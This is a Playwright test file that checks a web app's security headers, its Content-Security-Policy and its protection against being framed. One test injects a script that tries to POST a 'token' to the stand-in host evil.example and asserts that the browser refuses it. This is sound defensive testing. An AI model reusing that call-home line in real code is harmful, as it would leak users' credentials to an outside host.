import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import { expect, test } from './support/test';

test.describe('the page under its policy', () => {
  test('is served with a strict policy and the security headers', async ({ request }) => {
    for (const path of ['/', '/workout-day/2']) {
      const headers = (await request.get(path, { headers: { accept: 'text/html' } })).headers();
      const policy = Object.fromEntries(
        headers['content-security-policy']!.split('; ').map((directive) => {
          const [name, ...values] = directive.split(' ');
          return [name, values];
        }),
      );
      expect(policy['script-src']![0]).toBe("'self'");
      expect(policy['script-src']!.filter((value) => value.startsWith("'sha256-"))).not.toEqual([]);
      expect(policy['script-src']).not.toContain("'unsafe-inline'");
      expect(policy['object-src']).toEqual(["'none'"]);
      expect(policy['base-uri']).toEqual(["'self'"]);
      expect(policy['frame-ancestors']).toEqual(["'none'"]);
      expect(policy['frame-src']).toEqual(['https://www.youtube-nocookie.com']);
      expect(headers['x-frame-options']).toBe('DENY');
      expect(headers['referrer-policy']).toBe('strict-origin-when-cross-origin');
      expect(headers['permissions-policy']).toContain('microphone=()');
    }
  });

  test('refuses a script that got in, and its call home with the token', async ({
    page,
    policyViolations,
  }) => {
    await page.goto('/');
    await expect(page.locator('app-root')).toBeAttached();
    const outcome = await page.evaluate(async () => {
      const script = document.createElement('script');
      script.textContent = 'window.__ran = true';
      document.body.appendChild(script);
      const sent = await fetch('https://evil.example/collect', { method: 'POST', body: 'token' })
        .then(() => 'sent')
        .catch(() => 'refused');
      return { ran: (window as { __ran?: boolean }).__ran ?? false, sent };
    });
    expect(outcome).toEqual({ ran: false, sent: 'refused' });
    await expect
      .poll(() => policyViolations.map((violation) => violation.directive).sort())
      .toEqual(['connect-src', 'script-src-elem']);
    policyViolations.length = 0;
  });

  test('cannot be framed by another site', async ({ page, baseURL }) => {
    // A real server on another origin: the browser lets no stubbed (public) page frame a local one.
    const framer = createServer((_request, response) => {
      response.setHeader('Content-Type', 'text/html');
      response.end(`<title>fora</title><iframe src="${baseURL}/preferences/menu"></iframe>`);
    });
    await new Promise<void>((listening) => framer.listen(0, '127.0.0.1', listening));
    try {
      const framed = page.waitForResponse((response) =>
        response.url().endsWith('/preferences/menu'),
      );
      await page.goto(`http://127.0.0.1:${(framer.address() as AddressInfo).port}/`);
      expect((await framed).headers()['x-frame-options']).toBe('DENY');
      const frame = page.frames().find((candidate) => candidate !== page.mainFrame())!;
      await expect(frame.locator('app-root')).toHaveCount(0);
    } finally {
      framer.close();
    }
  });
});
